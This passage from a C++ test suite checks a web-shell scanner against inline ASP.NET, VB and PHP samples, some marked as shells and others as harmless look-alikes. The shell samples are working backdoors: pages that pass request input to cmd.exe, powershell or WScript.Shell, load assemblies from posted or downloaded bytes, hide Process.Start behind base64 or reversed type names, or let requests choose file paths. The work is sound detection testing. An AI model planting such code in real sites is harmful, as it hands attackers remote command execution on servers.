       "<?php\n$text = $_POST['text'];\n$file = __DIR__ . '/drafts/' . session_id() . '.txt';\n"
       "file_put_contents($file, $text);",
       false},
      {"sorter.php", "<?php\n$order = $_GET['order'];\n$cmp = $order === 'desc' ? 'cmp_desc' : 'cmp_asc';\nusort($rows, $cmp);",
       false},
  };
  expect_flagged_as_given(dir, cases);
}

// ASP.NET shells of four families, each beside the stock code that shares
// its look: an uploader that saves the posted file where the request says;
// VB's CreateObject with CallByName naming what to run; an assembly loaded
// from the request's bytes, through reflection or across lines; and
// Process.Start reached by reflection from a type name built or decoded.
TEST(ShellsiftProgram, TheStarterDatabaseFindsAspxFamiliesAndSparesTheirLookAlikes) {
  TempProgramDir dir;
  with_starter_db(dir);
  // The names of variables are part of the cases: a rule has to follow a value from the request
  // through dest, target, where or fn to the call that uses it. In assembly_load_body.aspx the
  // type stands on one line and .Load(buf) on the next, so a rule bound to a single line cannot
  // see the call as a whole.
  const std::vector<ScanCase> cases = {
      // uploads saved where the request says
      {"upload_named_path.aspx",
       "<%@ Page Language=\"C#\" %>\n<%\nif (Request.Files.Count > 0) {\n  HttpPostedFile f = Request.Files[0];\n"
       "  string dest = Request.Form[\"path\"];\n  f.SaveAs(dest);\n}\n%>",
       true},
      {"upload_named_path_vb.aspx",
       "<%@ Page Language=\"VB\" %>\n<%\nDim up As HttpPostedFile = Request.Files(\"f\")\n"
       "Dim target As String = Request.QueryString(\"to\")\nup.SaveAs(target)\n%>",
       true},
      {"upload_stream_copy.aspx",
       "<%@ Page Language=\"C#\" %>\n<%\nvar file = Request.Files[\"upload\"];\n"
       "using (var fs = new FileStream(Request[\"dir\"], FileMode.Create)) { file.InputStream.CopyTo(fs); }\n%>",
       true},
      {"upload_mapped_text.aspx",
       "<%@ Page Language=\"C#\" %>\n<script runat=\"server\">\nvoid Up(object s, EventArgs e) {\n"
       "  FileUpload1.PostedFile.SaveAs(Server.MapPath(txtPath.Text));\n}\n</script>",
       true},
      {"upload_file_create.aspx",
       "<%@ Page Language=\"C#\" %>\n<%\nstring dest = Request[\"d\"];\n"
       "using (var fs = File.Create(dest)) { Request.Files[0].InputStream.CopyTo(fs); }\n%>",
       true},
      {"upload_fixed_dir.aspx",
       "<%@ Page Language=\"C#\" %>\n<%\nHttpPostedFile f = Request.Files[0];\nstring name = Path.GetFileName(f.FileName);\n"
       "string ext = Path.GetExtension(name).ToLowerInvariant();\nif (ext == \".png\" || ext == \".jpg\")\n"
       "  f.SaveAs(Server.MapPath(\"~/App_Data/uploads/\") + Guid.NewGuid() + ext);\n%>",
       false},
      // CreateObject and CallByName
      {"vb_callbyname_exec.aspx",
       "<%@ Page Language=\"VB\" aspcompat=\"true\" %>\n<%\nDim o As Object = CreateObject(\"WScript.\" & \"Shell\")\n"
       "Dim r As Object = CallByName(o, \"Exec\", CallType.Method, \"cmd /c \" & Request(\"c\"))\n"
       "Response.Write(r.StdOut.ReadAll())\n%>",
       true},
      {"vb_callbyname_run.aspx",
       "<%@ Page Language=\"VB\" %>\n<%\nDim sh = Server.CreateObject(\"WScr\" & \"ipt.Sh\" & \"ell\")\n"
       "CallByName(sh, \"Run\", vbMethod, Request.Form(\"x\"), 0, True)\n%>",
       true},
      {"vb_callbyname_request.aspx",
       "<% Dim o = CreateObject(Request(\"cls\")) : CallByName(o, Request(\"m\"), CallType.Method, Request(\"a\")) %>",
       true},
      {"vb_callbyname_variables.aspx",
       "<%@ Page Language=\"VB\" %>\n<%\nDim o = CreateObject(progId)\n"
       "Dim r = CallByName(o, method, CallType.Method, Request.Form(\"a\"))\n%>",
       true},
      {"vb_callbyname_pieced.aspx",
       "<%@ Page Language=\"VB\" %>\n<%\nDim o = CreateObject(\"Shell.Application\")\n"
       "CallByName(o, \"ShellExe\" & \"cute\", CallType.Method, \"cmd.exe\", \"/c \" & c)\n%>",
       true},
      {"vb_callbyname_property.aspx",
       "<%@ Page Language=\"VB\" %>\n<%\nDim d = CreateObject(\"Scripting.Dictionary\")\n"
       "Dim v = CallByName(customer, \"Name\", CallType.Get)\nlblName.Text = v\n%>",
       false},
      // an assembly loaded from the request's bytes
      {"assembly_load_body.aspx",
       "<%@ Page Language=\"C#\" %>\n<%\nbyte[] buf = new byte[Request.ContentLength];\n"
       "Request.InputStream.Read(buf, 0, buf.Length);\nvar asm = System.Reflection.Assembly\n    .Load(buf);\n"
       "asm.GetType(\"P\").GetMethod(\"Run\").Invoke(null, null);\n%>",
       true},
      {"assembly_load_reflected.aspx",
       "<% var m = typeof(System.Reflection.Assembly).GetMethod(\"Load\", new Type[] { typeof(byte[]) });\n"
       "object a = m.Invoke(null, new object[] { Convert.FromBase64String(Request.Form[\"k\"]) }); %>",
       true},
      {"appdomain_load_var.aspx",
       "<% AppDomain d = AppDomain.CurrentDomain;\nvar t = d.Load(Request.BinaryRead(Request.TotalBytes)).GetTypes()[0];\n"
       "Activator.CreateInstance(t); %>",
       true},
      {"assembly_load_vb.aspx",
       "<%@ Page Language=\"VB\" %>\n<% Dim b() As Byte = Convert.FromBase64String(Request.Form(\"a\"))\n"
       "Dim asm = [Assembly].Load(b)\nasm.CreateInstance(\"X\") %>",
       true},
      {"assembly_load_by_name.aspx",
       "<% var load = typeof(Assembly).GetMethods().First(m => m.Name == \"Load\" && m.GetParameters().Length == 1);\n"
       "var asm = (Assembly)load.Invoke(null, new object[] { data }); %>",
       true},
      {"assembly_version.aspx",
       "<% var asm = System.Reflection.Assembly.GetExecutingAssembly();\n"
       "lblVersion.Text = asm.GetName().Version.ToString(); %>",
       false},
      // Process.Start reached by reflection
      {"reflect_process_pieces.aspx",
       "<% string n = string.Concat(\"System.Diag\", \"nostics.Pro\", \"cess, System\");\nType t = Type.GetType(n);\n"
       "t.GetMethod(\"Start\", new[] { typeof(string), typeof(string) }).Invoke(null, new object[] { \"cmd\", \"/c \" + "
       "Request[\"c\"] }); %>",
       true},
      {"reflect_process_b64.aspx",
       "<% var t = Type.GetType(Encoding.UTF8.GetString(Convert.FromBase64String(\"U3lzdGVtLkRpYWdub3N0aWNzLlByb2Nlc3M=\")));\n"
       "object p = t.GetMethod(\"Start\", new[] { typeof(string) }).Invoke(null, new object[] { Request[\"c\"] }); %>",
       true},
      {"reflect_process_invokemember.aspx",
       "<% Type t = Type.GetType(k);\nt.InvokeMember(\"Start\", BindingFlags.InvokeMethod | BindingFlags.Public | "
       "BindingFlags.Static, null, null, new object[] { \"cmd.exe\", \"/c \" + Request.QueryString[\"c\"] }); %>",
       true},
      {"reflect_process_reversed.aspx",
       "<% var t = Type.GetType(new string(\"ssecorP.scitsongaiD.metsyS\".Reverse().ToArray()));\n"
       "dynamic p = Activator.CreateInstance(t); %>",
       true},
      {"reflect_process_startinfo.aspx",
       "<% object p = Activator.CreateInstance(t);\nobject si = t.GetProperty(\"StartInfo\").GetValue(p, null);\n"
       "si.GetType().GetProperty(\"Arguments\").SetValue(si, Request[\"a\"], null); %>",
       true},
      {"reflect_helper_format.aspx",
       "<% var t = Type.GetType(\"MyApp.Helpers.Formatter\");\n"
       "lbl.Text = (string)t.GetMethod(\"Format\").Invoke(null, new object[] { DateTime.Now });\n"
       "var sw = System.Diagnostics.Stopwatch.StartNew(); timer.Start(); %>",
       false},
      // a file manager that keeps the request's path in a variable, or joins it to the site's folder
      {"fm_delete_kept.aspx",
       "<%@ Page Language=\"C#\" %>\n<%\nstring target = Request.QueryString[\"del\"];\nif (target != null) File.Delete(target);\n%>",
       true},
      {"fm_list_kept_vb.aspx",
       "<%@ Page Language=\"VB\" %>\n<%\nDim d As String = Request(\"d\")\n"
       "For Each f In New DirectoryInfo(d).GetFiles() : Response.Write(f.Name) : Next\n%>",
       true},
      {"fm_copy_kept.ashx",
       "<%@ WebHandler Language=\"C#\" Class=\"H\" %>\npublic class H : IHttpHandler {\n"
       "  public void ProcessRequest(HttpContext c) {\n    string s = c.Request[\"s\"], t = c.Request[\"t\"];\n"
       "    File.Copy(s, t, true);\n  }\n}\n",
       true},
      {"fm_stream_kept.aspx",
       "<%@ Page Language=\"C#\" %>\n<%\nvar fn = Request.Form[\"fn\"];\n"
       "using (var fs = new FileStream(fn, FileMode.Create)) Request.Files[0].InputStream.CopyTo(fs);\n%>",
       true},
      {"upload_kept_folder.aspx",
       "<%@ Page Language=\"C#\" %>\n<%\nstring where = Request.Form[\"where\"];\nvar up = Request.Files[0];\n"
       "up.SaveAs(where);\n%>",
       true},
      {"upload_site_joined.aspx",
       "<%@ Page Language=\"C#\" %>\n<%\nstring p = Server.MapPath(\".\") + \"\\\\\" + Request.Form[\"fn\"];\n"
       "System.IO.File.WriteAllBytes(p, Request.BinaryRead(Request.TotalBytes));\n%>",
       true},
      {"read_kept_path.aspx",
       "<%@ Page Language=\"C#\" %>\n<%\nstring path = Request.QueryString[\"path\"];\n"
       "Response.Write(System.IO.File.ReadAllText(path));\n%>",
       true},
      // ... beside pages that keep a request value and write, list or send files of their own
      {"fm_root_checked.aspx",
       "<%@ Page Language=\"C#\" %>\n<%\nstring rel = Request.QueryString[\"dir\"];\n"
       "string full = Path.GetFullPath(Path.Combine(root, rel));\nif (!full.StartsWith(root)) full = root;\n"
       "foreach (var f in new DirectoryInfo(full).GetFiles()) Response.Write(f.Name);\n%>",
       false},
      {"cache_of_page.aspx",
       "<%@ Page Language=\"C#\" %>\n<%\nstring key = Request.QueryString[\"page\"] ?? \"home\";\n"
       "string cacheFile = Server.MapPath(\"~/App_Data/cache/\" + key.GetHashCode().ToString(\"x\") + \".html\");\n"
       "File.WriteAllText(cacheFile, Render(key));\n%>",
       false},
      {"temp_cleanup.aspx",
       "<%@ Page Language=\"C#\" %>\n<%\nforeach (string tmp in Directory.GetFiles(Server.MapPath(\"~/App_Data/tmp\")))\n"
       "  if (File.GetCreationTime(tmp) < DateTime.Now.AddDays(-7)) File.Delete(tmp);\n"
       "string back = Request.QueryString[\"back\"];\n%>",
       false},
      {"video_by_id.ashx",
       "<%@ WebHandler Language=\"C#\" Class=\"V\" %>\npublic class V : IHttpHandler {\n"
       "  public void ProcessRequest(HttpContext c) {\n    string id = c.Request.QueryString[\"v\"];\n"
       "    string file = Catalog.PathOf(id);\n    using (var fs = new FileStream(file, FileMode.Open)) fs.CopyTo(c.Response.OutputStream);\n"
       "  }\n}\n",
       false},
      // a tool of the site's own folder, and commands looked up in a fixed table
      {"tool_in_site_folder.aspx",
       "<%@ Page Language=\"C#\" %>\n<%\nvar psi = new ProcessStartInfo(Path.Combine(Request.PhysicalApplicationPath, "
       "\"tools\\\\convert.exe\"), \"in.tif out.png\");\nProcess.Start(psi).WaitForExit();\n%>",
       false},
      {"fixed_commands.aspx",
       "<%@ Page Language=\"C#\" %>\n<script runat=\"server\">\nstatic readonly Dictionary<string, string> Commands = "
       "new Dictionary<string, string> { { \"dns\", \"ipconfig /flushdns\" } };\nvoid Run(object s, EventArgs e) {\n"
       "  string line;\n  if (!Commands.TryGetValue(ddl.SelectedValue, out line)) return;\n"
       "  Process.Start(new ProcessStartInfo(\"cmd.exe\", \"/c \" + line));\n}\n</script>",
       false},
      {"fixed_commands_vb.aspx",
       "<%@ Page Language=\"VB\" %>\n<script runat=\"server\">\nSub Run(s As Object, e As EventArgs)\n"
       "  Dim args As String\n  Select Case rbl.SelectedValue\n    Case \"time\" : args = \"/c w32tm /query /status\"\n"
       "    Case Else : Exit Sub\n  End Select\n  Process.Start(New ProcessStartInfo(\"cmd.exe\", args))\nEnd Sub\n</script>",
       false},
      {"manual_from_site_folder.aspx",
       "<%@ Page Language=\"C#\" %>\n<% Response.ContentType = \"application/pdf\";\n"
       "Response.WriteFile(Request.PhysicalApplicationPath + \"docs\\\\manual.pdf\"); %>",
       false},
      {"plugins_of_folder.aspx",
       "<%@ Page Language=\"C#\" %>\n<% foreach (var dll in Directory.GetFiles(Server.MapPath(\"~/bin/plugins\"), \"*.dll\"))\n"
       "  Assembly.LoadFrom(dll).GetType(\"Plugin.Main\").GetMethod(\"Init\").Invoke(null, null);\n"
       "var tab = Request.QueryString[\"tab\"]; %>",
       false},
      // the shell object asked for the environment, a batch file of the site's own run through cmd; beside a
      // page that also runs what the request sends
      {"env_of_shell_object.aspx",
       "<%@ Page Language=\"VB\" AspCompat=\"true\" %>\n<% Dim sh = Server.CreateObject(\"WScript.Shell\")\n"
       "lblTemp.Text = sh.ExpandEnvironmentStrings(\"%TEMP%\") %>",
       false},
      {"nightly_batch_vb.aspx",
       "<%@ Page Language=\"VB\" %>\n<% Shell(\"cmd /c \" & Server.MapPath(\"~/jobs/nightly.bat\"), AppWinStyle.Hide) %>",
       false},
      {"env_and_exec.aspx",
       "<%@ Page Language=\"VB\" AspCompat=\"true\" %>\n<% Dim sh = Server.CreateObject(\"WScript.Shell\")\n"
       "Response.Write(sh.ExpandEnvironmentStrings(\"%COMSPEC%\"))\nResponse.Write(sh.Exec(Request(\"c\")).StdOut.ReadAll()) %>",
       true},
      // the settings file made to run images or itself as pages, or let out; beside a site's ordinary one
      {"web.config",
       "<configuration><system.web><compilation><buildProviders>\n"
       "<add extension=\".jpg\" type=\"System.Web.Compilation.PageBuildProvider\" />\n"
       "</buildProviders></compilation></system.web></configuration>",
       true},
      {"handlers.config",
       "<configuration><system.webServer><handlers accessPolicy=\"Read, Script, Write\">\n"
       "<add name=\"t\" path=\"*.txt\" verb=\"*\" type=\"System.Web.UI.PageHandlerFactory\" />\n"
       "</handlers></system.webServer></configuration>",
       true},
      {"asp_settings.config",
       "<configuration><system.webServer><security><requestFiltering>\n<hiddenSegments><remove segment=\"web.config\" />"
       "</hiddenSegments>\n</requestFiltering></security></system.webServer></configuration>",
       true},
      {"site.config",
       "<configuration><system.webServer><handlers>\n<add name=\"PageHandlerFactory-Integrated\" path=\"*.aspx\" "
       "verb=\"GET,HEAD,POST\" type=\"System.Web.UI.PageHandlerFactory\" />\n</handlers>\n"
       "<staticContent><remove fileExtension=\".json\" /></staticContent></system.webServer></configuration>",
       false},
      // a browser's script file is no page: its eval of a variable is its own business
      {"popup.js", "function run(evil) {\n  eval(evil);\n}", false},
  };
  // The pages meant to pass hold a request value as well: temp_cleanup.aspx deletes files it
  // listed itself and fm_root_checked.aspx compares the full path with its root. web.config needs
  // that exact name only as a sample, as handlers.config shows. env_of_shell_object.aspx and
  // env_and_exec.aspx share a line; the added Exec(Request("c")) alone makes the second one
  // flagged.
  expect_flagged_as_given(dir, cases);
}

// Ordinary ASP.NET pages that upload, load plug-ins, run a tool or administer
// the site are not even suspicious; shells making the same calls from the
// request are found.
TEST(ShellsiftProgram, TheStarterDatabaseSparesOrdinaryAspNetPagesAndFindsShellsOfTheirCalls) {
  TempProgramDir dir;
  with_starter_db(dir);
  // The ordinary pages come first, named ok_, and are complete, so that false alarms from several
  // lines taken together show up. Many of them touch the request: what clears them is
  // Path.GetFileName on the value, a lookup in a fixed dictionary, IPAddress.TryParse, or a
  // parameter in the SQL command.
  const std::vector<ScanCase> cases = {
      // ordinary pages: uploads to a fixed or sanitised folder, plug-ins loaded from a fixed folder or the
      // settings, a fixed tool run, admin pages
      {"ok_upload_fixed.aspx",
       "<%@ Page Language=\"C#\" %>\n"
       "<script runat=\"server\">\n"
       "protected void Upload_Click(object sender, EventArgs e) {\n"
       "    if (FileUpload1.HasFile) {\n"
       "        string fileName = Path.GetFileName(FileUpload1.FileName);\n"
       "        string folder = Server.MapPath(\"~/App_Data/uploads/\");\n"
       "        FileUpload1.SaveAs(Path.Combine(folder, Guid.NewGuid().ToString(\"N\") + Path.GetExtension(fileName)));\n"
       "        Status.Text = \"Uploaded.\";\n"
       "    }\n"
       "}\n"
       "</script>",
       false},
      {"ok_upload_sanitised.aspx",
       "<%@ Page Language=\"C#\" %>\n"
       "<script runat=\"server\">\n"
       "void Page_Load(object sender, EventArgs e) {\n"
       "    if (Request.Files.Count > 0) {\n"
       "        HttpPostedFile file = Request.Files[0];\n"
       "        string ext = Path.GetExtension(file.FileName).ToLowerInvariant();\n"
       "        if (ext != \".jpg\" && ext != \".png\") { Response.StatusCode = 400; return; }\n"
       "        string safeName = Path.GetFileNameWithoutExtension(file.FileName);\n"
       "        safeName = Regex.Replace(safeName, \"[^a-zA-Z0-9_-]\", \"\");\n"
       "        string dest = Path.Combine(Server.MapPath(\"~/images\"), safeName + ext);\n"
       "        file.SaveAs(dest);\n"
       "    }\n"
       "}\n"
       "</script>",
       false},
      {"ok_upload_stream.ashx",
       "<%@ WebHandler Language=\"C#\" Class=\"Upload\" %>\n"
       "using System.IO; using System.Web;\n"
       "public class Upload : IHttpHandler {\n"
       "    public void ProcessRequest(HttpContext context) {\n"
       "        var posted = context.Request.Files[\"file\"];\n"
       "        string name = Path.GetFileName(posted.FileName);\n"
       "        string target = Path.Combine(context.Server.MapPath(\"~/uploads\"), name);\n"
       "        using (var fs = new FileStream(target, FileMode.Create)) { posted.InputStream.CopyTo(fs); }\n"
       "        context.Response.Write(\"ok\");\n"
       "    }\n"
       "    public bool IsReusable { get { return false; } }\n"
       "}",
       false},
      {"ok_vb_upload.aspx",
       "<%@ Page Language=\"VB\" %>\n"
       "<script runat=\"server\">\n"
       "Sub Upload_Click(sender As Object, e As EventArgs)\n"
       "    If FileUpload1.HasFile Then\n"
       "        Dim savePath As String = Server.MapPath(\"~/Uploads/\") & Path.GetFileName(FileUpload1.FileName)\n"
       "        FileUpload1.SaveAs(savePath)\n"
       "        Label1.Text = \"File saved\"\n"
       "    End If\n"
       "End Sub\n"
       "</script>",
       false},
      {"ok_plugins.aspx",
       "<%@ Page Language=\"C#\" %>\n"
       "<%@ Import Namespace=\"System.Reflection\" %>\n"
       "<script runat=\"server\">\n"
       "void Page_Load(object sender, EventArgs e) {\n"
       "    string dir = Server.MapPath(\"~/bin/plugins\");\n"
       "    foreach (string dll in Directory.GetFiles(dir, \"*.dll\")) {\n"
       "        Assembly asm = Assembly.LoadFrom(dll);\n"
       "        foreach (Type t in asm.GetTypes()) {\n"
       "            if (typeof(IPlugin).IsAssignableFrom(t) && !t.IsAbstract) {\n"
       "                var plugin = (IPlugin)Activator.CreateInstance(t);\n"
       "                PluginList.Items.Add(plugin.Name);\n"
       "            }\n"
       "        }\n"
       "    }\n"
       "}\n"
       "</script>",
       false},
      {"ok_plugin_by_name.aspx",
       "<%@ Page Language=\"C#\" %>\n"
       "<script runat=\"server\">\n"
       "void Page_Load(object sender, EventArgs e) {\n"
       "    string name = ConfigurationManager.AppSettings[\"ReportPlugin\"];\n"
       "    Assembly asm = Assembly.Load(name);\n"
       "    object report = asm.CreateInstance(\"Reports.Monthly\");\n"
       "    Output.Text = report.ToString();\n"
       "}\n"
       "</script>",
       false},
      {"ok_run_tool.aspx",
       "<%@ Page Language=\"C#\" %>\n"
       "<%@ Import Namespace=\"System.Diagnostics\" %>\n"
       "<script runat=\"server\">\n"
       "protected void Convert_Click(object sender, EventArgs e) {\n"
       "    var psi = new ProcessStartInfo();\n"
       "    psi.FileName = Server.MapPath(\"~/tools/wkhtmltopdf.exe\");\n"
       "    psi.Arguments = \"--quiet page.html out.pdf\";\n"
       "    psi.UseShellExecute = false;\n"
       "    psi.RedirectStandardOutput = true;\n"
       "    psi.CreateNoWindow = true;\n"
       "    using (Process p = Process.Start(psi)) { p.WaitForExit(10000); }\n"
       "    Result.Text = \"Done\";\n"
       "}\n"
       "</script>",
       false},
      {"ok_run_tool_arg.aspx",
       "<%@ Page Language=\"C#\" %>\n"
       "<script runat=\"server\">\n"
       "protected void Ping_Click(object sender, EventArgs e) {\n"
       "    IPAddress addr;\n"
       "    if (!IPAddress.TryParse(HostBox.Text, out addr)) return;\n"
       "    Process p = new Process();\n"
       "    p.StartInfo.FileName = \"ping.exe\";\n"
       "    p.StartInfo.Arguments = \"-n 2 \" + addr.ToString();\n"
       "    p.StartInfo.UseShellExecute = false;\n"
       "    p.StartInfo.RedirectStandardOutput = true;\n"
       "    p.Start();\n"
       "    Output.Text = p.StandardOutput.ReadToEnd();\n"
       "}\n"
       "</script>",
       false},
      {"ok_vb_tool.aspx",
       "<%@ Page Language=\"VB\" %>\n"
       "<script runat=\"server\">\n"
       "Sub Run_Click(sender As Object, e As EventArgs)\n"
       "    Dim p As New System.Diagnostics.Process()\n"
       "    p.StartInfo.FileName = \"C:\\Tools\\reindex.exe\"\n"
       "    p.StartInfo.Arguments = \"/site:main\"\n"
       "    p.Start()\n"
       "    p.WaitForExit()\n"
       "End Sub\n"
       "</script>",
       false},
      {"ok_admin_users.aspx",
       "<%@ Page Language=\"C#\" MasterPageFile=\"~/Admin.master\" %>\n"
       "<script runat=\"server\">\n"
       "protected void Delete_Click(object sender, EventArgs e) {\n"
       "    using (var conn = new SqlConnection(ConfigurationManager.ConnectionStrings[\"Main\"].ConnectionString)) {\n"
       "        var cmd = new SqlCommand(\"DELETE FROM Users WHERE Id = @id\", conn);\n"
       "        cmd.Parameters.AddWithValue(\"@id\", int.Parse(Request.QueryString[\"id\"]));\n"
       "        conn.Open();\n"
       "        cmd.ExecuteNonQuery();\n"
       "    }\n"
       "    Response.Redirect(\"users.aspx\");\n"
       "}\n"
       "</script>",
       false},
      {"ok_admin_logs.aspx",
       "<%@ Page Language=\"C#\" %>\n"
       "<script runat=\"server\">\n"
       "void Page_Load(object sender, EventArgs e) {\n"
       "    string logDir = Server.MapPath(\"~/App_Data/logs\");\n"
       "    string file = Path.GetFileName(Request.QueryString[\"log\"] ?? \"today.log\");\n"
       "    string path = Path.Combine(logDir, file);\n"
       "    if (File.Exists(path)) LogText.Text = Server.HtmlEncode(File.ReadAllText(path));\n"
       "}\n"
       "</script>",
       false},
      {"ok_admin_backup.aspx",
       "<%@ Page Language=\"C#\" %>\n"
       "<script runat=\"server\">\n"
       "protected void Backup_Click(object sender, EventArgs e) {\n"
       "    string backupDir = Server.MapPath(\"~/App_Data/backup\");\n"
       "    string target = Path.Combine(backupDir, \"site-\" + DateTime.Now.ToString(\"yyyyMMdd\") + \".zip\");\n"
       "    ZipFile.CreateFromDirectory(Server.MapPath(\"~/content\"), target);\n"
       "    File.Delete(Path.Combine(backupDir, \"old.zip\"));\n"
       "}\n"
       "</script>",
       false},
      {"ok_download.ashx",
       "<%@ WebHandler Language=\"C#\" Class=\"Download\" %>\n"
       "public class Download : IHttpHandler {\n"
       "    public void ProcessRequest(HttpContext ctx) {\n"
       "        string id = ctx.Request.QueryString[\"id\"];\n"
       "        string path = Path.Combine(ctx.Server.MapPath(\"~/App_Data/files\"), Path.GetFileName(id));\n"
       "        ctx.Response.TransmitFile(path);\n"
       "    }\n"
       "    public bool IsReusable => false;\n"
       "}",
       false},
      {"ok_dyn_type.aspx",
       "<%@ Page Language=\"C#\" %>\n"
       "<script runat=\"server\">\n"
       "void Page_Load(object sender, EventArgs e) {\n"
       "    string widget = Request.QueryString[\"w\"];\n"
       "    var allowed = new Dictionary<string, Type> { { \"clock\", typeof(ClockWidget) }, { \"news\", typeof(NewsWidget) } };\n"
       "    Type t;\n"
       "    if (allowed.TryGetValue(widget ?? \"\", out t)) Holder.Controls.Add((Control)Activator.CreateInstance(t));\n"
       "}\n"
       "</script>",
       false},
      {"ok_export_csv.aspx",
       "<%@ Page Language=\"C#\" %>\n"
       "<script runat=\"server\">\n"
       "void Page_Load(object sender, EventArgs e) {\n"
       "    Response.ContentType = \"text/csv\";\n"
       "    Response.AddHeader(\"Content-Disposition\", \"attachment; filename=orders.csv\");\n"
       "    using (var w = new StreamWriter(Response.OutputStream)) {\n"
       "        foreach (var o in Orders.All()) w.WriteLine(o.Id + \",\" + o.Total);\n"
       "    }\n"
       "}\n"
       "</script>",
       false},
      {"ok_save_settings.aspx",
       "<%@ Page Language=\"C#\" %>\n"
       "<script runat=\"server\">\n"
       "protected void Save_Click(object sender, EventArgs e) {\n"
       "    string path = Server.MapPath(\"~/App_Data/settings.json\");\n"
       "    File.WriteAllText(path, JsonConvert.SerializeObject(new { Title = TitleBox.Text, Footer = FooterBox.Text }));\n"
       "}\n"
       "</script>",
       false},
      // shells of the same calls
      {"process_from_request_vars.aspx",
       "<%@ Page Language=\"C#\" %>\n"
       "<%\n"
       "string exe = Request.Form[\"exe\"], args = Request.Form[\"args\"];\n"
       "Process proc = new Process();\n"
       "proc.StartInfo.FileName = exe;\n"
       "proc.StartInfo.Arguments = args;\n"
       "proc.Start();\n"
       "%>",
       true},
      {"powershell_from_request.aspx",
       "<%@ Page Language=\"C#\" %>\n"
       "<%\n"
       "string c = Request[\"cmd\"];\n"
       "if (c != null) {\n"
       "    var p = new System.Diagnostics.Process();\n"
       "    p.StartInfo.FileName = \"powershell.exe\";\n"
       "    p.StartInfo.Arguments = \"-NoProfile -Command \" + c;\n"
       "    p.StartInfo.UseShellExecute = false; p.StartInfo.RedirectStandardOutput = true;\n"
       "    p.Start();\n"
       "    Response.Write(p.StandardOutput.ReadToEnd());\n"
       "}\n"
       "%>",
       true},
      {"assembly_downloaded.aspx",
       "<%@ Page Language=\"C#\" %>\n"
       "<%\n"
       "var wc = new System.Net.WebClient();\n"
       "byte[] dll = wc.DownloadData(Request[\"u\"]);\n"
       "System.Reflection.Assembly.Load(dll).EntryPoint.Invoke(null, null);\n"
       "%>",
       true},
      {"upload_to_typed_dir.aspx",
       "<%@ Page Language=\"C#\" %>\n"
       "<script runat=\"server\">\n"
       "protected void Up_Click(object s, EventArgs e) {\n"
       "    string saveDir = txtDir.Text;\n"
       "    fileUp.PostedFile.SaveAs(saveDir + \"\\\\\" + fileUp.FileName);\n"
       "}\n"
       "</script>",
       true},
      {"cmd_from_header.aspx",
       "<%@ Page Language=\"C#\" %>\n"
       "<% string c = Request.Headers[\"X-Cmd\"]; Process.Start(\"cmd.exe\", \"/c \" + c); %>",
       true},
  };
  // The shells mirror the pages above call by call. Assembly.Load of a name from the settings
  // passes, of bytes fetched from an address in the request does not. ping.exe with a parsed
  // address passes, powershell.exe with the request's text does not. SaveAs into a mapped folder
  // passes, into a folder typed in a text box does not.
  expect_flagged_as_given(dir, cases);
}

// Ordinary code of many kinds and styles (tests/shells/ordinary_aspnet.txt:
// pages, handlers, services, controls and code-behind in C# and VB that
// upload, load plug-ins, run tools, administer, export and browse files the
// way sites do; tests/shells/ordinary_php.txt: PHP scripts of the same kinds)
// is not flagged at all, not even as suspicious.
TEST(ShellsiftProgram, TheStarterDatabaseFlagsNoOrdinaryCode) {
  // A new directory for each sample file, so that names may repeat between the two and a failure
  // points to one set.
  for (const char* samples : {"ordinary_aspnet.txt", "ordinary_php.txt"}) {
    TempProgramDir dir;
    with_starter_db(dir);
    // No suffix, as the headers in these files carry full names with extensions; the set holds
    // more than one kind of file and could not share a suffix.
    const auto names = write_samples(samples, dir / "site", "");
    // Guards against a pass on nothing: with few or no samples "none flagged" would hold by
    // itself.
    ASSERT_GE(names.size(), 10u) << samples;
    const auto out = run_program(dir / "shellsift", {"--scan=" + (dir / "site").string(), "--vbso"}, dir.path()).out;
    const auto findings = Scanner::findings(out);
    // Also needed for a zero below to mean anything, since a file that was not scanned cannot be
    // flagged. All names are checked, so one run lists each one that is missing.
    for (const auto& name : names) EXPECT_TRUE(findings.count(name)) << name << " was not scanned\n" << out;
    std::size_t flagged = 0;
    const std::string list = flagged_list(out, &flagged);
    // The count and the list are printed on success as well as on failure, with the rule that hit
    // each file.
    std::cout << samples << ": " << flagged << " of " << names.size() << " ordinary files flagged\n" << list;
    EXPECT_EQ(flagged, 0u) << samples << "\n" << list;
  }
}

// A page whose script the script encoder hid is matched as it runs.
TEST(ShellsiftProgram, TheStarterDatabaseReadsEncodedScriptDecoded) {
  TempProgramDir dir;
  with_starter_db(dir);
  // The block is encoded by the program's own encoder, so the file holds no readable "eval" and a
  // hit has to come from the decoded text. The plain HTML around the block shows that an encoded
  // part within a page is found, not just a file that consists of one.
  write_file(dir / "site" / "encoded_shell.asp",
             "<html>\n<%" + vorn::shellsift::encode_script("\r\neval request(\"x\")\r\n") + "%>\n</html>\n");
  // The counterpart with harmless content: being encoded is no reason to flag a page once the
  // block can be decoded.
  write_file(dir / "site" / "encoded_page.asp",
             "<%" + vorn::shellsift::encode_script("\r\nResponse.Write \"Hello\"\r\n") + "%>\n");
  // A block the scanner cannot read (its end is cut off) is suspicious of itself.
  const std::string cut = vorn::shellsift::encode_script("\r\nResponse.Write \"Hello\"\r\n");
  // The last six characters of the block are dropped and no "%>" follows. The text inside is the
  // same greeting as in encoded_page.asp, so a flag here can come from the damaged block alone and
  // not from what it says.
  write_file(dir / "site" / "encoded_cut.asp", "<%" + cut.substr(0, cut.size() - 6) + "\n");
  const auto out =
      run_program(dir / "shellsift", {"--scan=" + (dir / "site").string(), "--vbso"}, dir.path()).out;
  auto f = Scanner::findings(out);
  // Unlike the case lists these compare the exact kind, since the difference between a decoded
  // shell and an unreadable block is what is tested. The first must be named for its content, the
  // last merely as Suspicious.
  EXPECT_EQ(f["encoded_shell.asp"].kind, "WebShell") << out;
  EXPECT_EQ(f["encoded_page.asp"].kind, "Normal") << out;
  EXPECT_EQ(f["encoded_cut.asp"].kind, "Suspicious") << out;
}

// Runs the starter rules over packages that happen to be installed on the machine, so the result
// depends on what is there. It allows for a few false alarms, as a share, where the tests on the
// project's own samples allow none.
TEST(ShellsiftProgram, TheStarterDatabaseOverOrdinaryCodeFromDebianPackages) {
  const struct {
    std::string package;
    fs::path root;
    std::string ext;
  } sets[] = {
      {"wordpress", "/usr/share/wordpress", "php"},
      {"php-* libraries", "/usr/share/php", "php"},
      {"tomcat10-examples", "/usr/share/tomcat10-examples", "jsp"},
  };
  TempProgramDir dir;
  with_starter_db(dir);
  int scanned_sets = 0;
  for (const auto& set : sets) {
    // A missing package is noted and passed over, so the test is useful with one of the three.
    // Just when all three are missing is it reported as skipped.
    if (!fs::is_directory(set.root)) {
